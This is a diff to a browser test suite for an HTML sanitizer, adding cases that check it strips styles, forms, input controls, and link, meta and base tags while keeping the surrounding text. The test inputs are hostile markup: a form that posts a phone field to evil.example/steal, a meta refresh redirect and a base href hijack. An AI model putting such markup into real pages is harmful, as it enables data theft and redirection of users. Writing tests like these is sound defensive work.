@@ -71,4 +71,27 @@ describe('sanitizeRich in the browser', () => {
     expect(seen).toBe(style);
     await page.close();
   });
+
+  it.each([
+    ['a style sheet', '<p>简介</p><style>body{display:none}</style>', 'style'],
+    ['a form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="phone"><button>提交</button></form>', 'form, input, button'],
+    ['controls outside a form', '<p>手机号<input type="text"></p><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example/">领取</button>', 'input, textarea, select, option, button'],
+    ['document-level elements', '<link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">', 'link, meta, base'],
+  ])('drops %s and keeps the text around it', async (_what, html, selector) => {
+    const page = await browser.newPage();
+    await page.setContent('<!doctype html><body></body>');
+    await page.addScriptTag({ content: bundle });
+    const seen = await page.evaluate(
+      ([h, sel]) => {
+        const box = document.createElement('div');
+        box.innerHTML = (window as unknown as { richText: { sanitizeRich(h: string): string } }).richText.sanitizeRich(h);
+        return { found: box.querySelectorAll(sel).length, markup: box.innerHTML, text: box.textContent };
+      },
+      [html, selector] as const,
+    );
+    expect(seen.found).toBe(0);
+    expect(seen.markup).not.toMatch(/evil\.example|display:none/);
+    expect(seen.text).toBe(html.replace(/<style>[^<]*<\/style>/, '').replace(/<[^>]*>/g, ''));
+    await page.close();
+  });
 });
